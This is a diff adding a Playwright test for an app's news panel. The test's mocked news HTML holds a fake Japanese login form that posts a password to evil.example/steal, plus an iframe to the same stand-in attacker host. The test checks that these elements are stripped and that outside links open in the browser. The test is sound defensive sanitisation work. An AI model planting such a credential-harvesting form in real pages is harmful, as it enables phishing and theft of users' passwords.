@@ -26,6 +26,29 @@ test.describe("home screen, signed out", () => {
     expect(await page.locator("#recentnews_content script, #recentnews_content [onerror]").count()).toBe(0);
   });
 
+  test("leaves no form of the news in the app, and opens its links to other sites in the browser", async ({
+    page,
+    site,
+  }) => {
+    const safe_value =
+      '<p>ログインしてください</p><form action="https://evil.example/steal" method="post">' +
+      '<input name="name"><input type="password" name="pass"><button>送信</button></form>' +
+      '<iframe src="https://evil.example/"></iframe><a id="out" href="https://www.example.jp/info">詳しく</a>';
+    const body = { nid: "1765", type: "page", title: "お知らせ", body: { und: [{ value: "", safe_value }] } };
+    await site.call("faults", { match: NEWS, status: 200, body: JSON.stringify(body) });
+    await page.context().route("https://www.example.jp/**", (route) => route.fulfill({ body: "info" }));
+    await openHome(page, site);
+    const news = page.locator("#recentnews_content");
+    await expect(news.locator("p")).toHaveText("ログインしてください");
+    expect(await news.locator("form, input, button, iframe").count()).toBe(0);
+    const popup = page.waitForEvent("popup");
+    await news.locator("a").click();
+    const opened = await popup;
+    await opened.waitForLoadState();
+    expect(opened.url()).toBe("https://www.example.jp/info");
+    expect(new URL(page.url()).origin).toBe(new URL(site.url).origin);
+  });
+
   test("asks the site for the news at every showing, never the stored copy", async ({ page, site }) => {
     await openHome(page, site);
     await expect(page.locator("#recentnews_content p").first()).toBeVisible();
